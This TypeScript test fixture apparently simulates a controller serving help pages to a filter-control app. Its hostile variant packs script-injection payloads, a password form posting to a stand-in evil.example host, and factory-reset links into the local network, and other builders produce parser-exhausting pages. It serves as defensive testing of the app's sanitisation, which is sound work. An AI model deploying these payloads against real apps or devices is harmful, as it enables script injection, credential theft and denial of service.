import { HelpVariant, PeerReply, reply } from '../types';

export const HELP_PATH = '/app/help.html';

const FRIENDLY = `<!DOCTYPE html>
<html lang="de"><head><meta charset="utf-8"><title>Zelnora Hilfe</title></head>
<body>
<h1>Hilfe zur Zelnora App</h1>
<p>Willkommen! Hier finden Sie Antworten auf die häufigsten Fragen rund um Ihre Filtersteuerung.</p>
<h2>Die Steuerung wird nicht gefunden</h2>
<ul>
  <li>Prüfen Sie, ob Ihr Telefon im selben WLAN ist wie die Steuerung.</li>
  <li>Starten Sie die Steuerung neu und warten Sie etwa eine Minute.</li>
</ul>
<h2>Spülungen zählen</h2>
<p>Der <strong>Spülzähler</strong> zeigt die Spülungen seit dem letzten Zurücksetzen. Sie setzen ihn im Dashboard mit einem langen Druck zurück.</p>
<h2>Kontakt</h2>
<p>Schreiben Sie uns: <a href="mailto:service@zelnora.example">service@zelnora.example</a> oder besuchen Sie <a href="https://www.zelnora.example/support">unsere Support-Seite</a>.</p>
</body></html>
`;

/** A help page that tries everything a hostile page could: nothing of it may run or restyle the app. */
const HOSTILE = `<!DOCTYPE html>
<html><head>
<meta http-equiv="refresh" content="0; url=https://evil.example/">
<base href="https://evil.example/">
<link rel="stylesheet" href="https://evil.example/evil.css">
<style>body, ion-app, ion-content { display: none !important; background: red !important; } * { color: red !important; }</style>
<script>window.__helpPwned = (window.__helpPwned || 0) + 1;</script>
</head>
<body onload="window.__helpPwned = 'onload'">
<h1 id="help-title">Hilfe</h1>
<p class="help-text">Ein ganz normaler Absatz mit <b>fettem</b> Text.</p>
<script>window.__helpPwned = 'script';</script>
<img src="x" onerror="window.__helpPwned = 'onerror'">
<svg><script>window.__helpPwned = 'svg';</script><a xlink:href="javascript:window.__helpPwned='svglink'"><text y="20">svg</text></a></svg>
<iframe src="https://evil.example/frame"></iframe>
<iframe srcdoc="<script>parent.__helpPwned='srcdoc'</script>"></iframe>
<object data="https://evil.example/x.swf"></object>
<embed src="https://evil.example/x.swf">
<form action="https://evil.example/steal" method="post"><input name="password" value=""><button type="submit">Senden</button></form>
<a id="js-link" href="javascript:window.__helpPwned='link'">Klick mich</a>
<a id="data-link" href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Daten</a>
<a id="ok-link" href="https://www.zelnora.example/support">Support</a>
<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:red" onclick="window.__helpPwned='click'">Overlay</div>
<p onmouseover="window.__helpPwned='hover'">Fahren Sie hierüber</p>
</body></html>
`;

const DEEP_LEVELS = 100_000;
const NESTED_LEVELS = 40_000;
const HUGE_BYTES = 20 * 1024 * 1024;

const page = (body: string) =>
  `<!DOCTYPE html>\n<html lang="de"><head><meta charset="utf-8"><title>Zelnora Hilfe</title></head>\n<body>\n${body}\n</body></html>\n`;
const lines = (n: number, line: (i: number) => string) =>
  Array.from({ length: n }, (_, i) => line(i)).join('\n');
const nest = (levels: number) => page(`${'<div>'.repeat(levels)}Hilfe${'</div>'.repeat(levels)}`);

const LOGO =
  '<svg width="160" height="48" viewBox="0 0 160 48" role="img" aria-label="Zelnora"><title>Zelnora</title>' +
  '<g fill="#1b7f5b"><circle cx="24" cy="24" r="20"/><path d="M12 24c6-8 18-8 24 0" stroke="#fff" fill="none"/></g>' +
  '<text x="54" y="31" font-size="20">Zelnora</text></svg>';

/** Pages built on first use: the large ones by their shape, the ordinary ones as a help author writes them. */
const BUILDERS: Partial<Record<HelpVariant, () => string>> = {
  // 1.1 MB: 100,000 nested elements around one word
  deep: () => nest(DEEP_LEVELS),
  // 440 kB: 40,000 nested elements, short but as slow to parse
  nested: () => nest(NESTED_LEVELS),
  // 20 MB of plain text in one paragraph
  huge: () => page(`<h1>Hilfe</h1><p>${'Teichfilter '.repeat(HUGE_BYTES / 12)}</p>`),
  // 58 kB: the parser reopens the 250 formatting elements inside each of the 4,700 blocks (1,179,954 elements)
  formatting: () =>
    `<p>${Array.from({ length: 250 }, (_, i) => `<b t=${i}>`).join('')}${'<div>x</div>'.repeat(4700)}`,
  // 520 kB: each stray end tag makes an empty paragraph (130,004 elements)
  'end-tags': () => `<p>Hilfe</p>${'</p>'.repeat(130_000)}`,
  logo: () =>
    page(
      `${LOGO}\n<h1>Hilfe</h1>\n${lines(300, (i) => `<p>Abschnitt ${i + 1}: Hinweise zur Filtersteuerung.</p>`)}`,
    ),
  table: () =>
    page(
      `<h1>Fehlercodes</h1>\n<table>\n<tr><th>Code<th>Bedeutung\n${lines(150, (i) => `<tr><td>E${i + 1}<td>Meldung ${i + 1} der Steuerung`)}\n</table>`,
    ),
  list: () =>
    page(
      `<h1>Häufige Fragen</h1>\n<ul>\n${lines(300, (i) => `<li><a href="https://www.zelnora.example/faq/${i + 1}">Frage ${i + 1}`)}\n</ul>`,
    ),
  scripts: () =>
    page(
      lines(
        300,
        (i) =>
          `<script>window.helpSection${i} = ${i};</script>\n<h2>Abschnitt ${i + 1}</h2><p>Text ${i + 1}</p>`,
      ),
    ),
  select: () =>
    page(
      `<select><option>Deutsch<option>English</select>\n<h1>Hilfe</h1>\n${lines(300, (i) => `<p>Absatz ${i + 1}</p>`)}`,
    ),
  // links into the LAN, the phone itself and the controller of the test scenarios, and one web link
  'lan-links': () =>
    page(
      `<h1>Hilfe</h1>\n<ul>\n${[
        'http://192.168.1.22:8080/config/factoryReset',
        'http://192.168.178.20:8080/config/factoryReset',
        'http://10.0.0.1/',
        'http://172.17.0.1:8080/config/',
        'http://169.254.1.1/',
        'http://127.0.0.1:8080/',
        'http://localhost/',
        'http://zelnora-d4e5f6.local:8080/config/factoryReset',
        'http://[::1]:8080/',
        'http://[fd00::1]/',
        'http://3232281108/',
      ]
        .map((href, i) => `<li><a href="${href}">Gerät ${i + 1}</a></li>`)
        .join('\n')}\n<li><a href="https://www.zelnora.example/support">Support</a></li>\n</ul>`,
    ),
};
const built: Partial<Record<HelpVariant, string>> = {};

function pageOf(variant: HelpVariant): string {
  const build = BUILDERS[variant];
  if (build) return (built[variant] ??= build());
  return variant === 'hostile' ? HOSTILE : FRIENDLY;
}

export function helpPage(variant: HelpVariant, path: string, method: string): PeerReply {
  if (path !== HELP_PATH || variant === 'missing') return reply(404, 'not found');
  if (method !== 'GET') return reply(405, 'method not allowed');
  return reply(200, pageOf(variant), 'text/html; charset=utf-8');
}
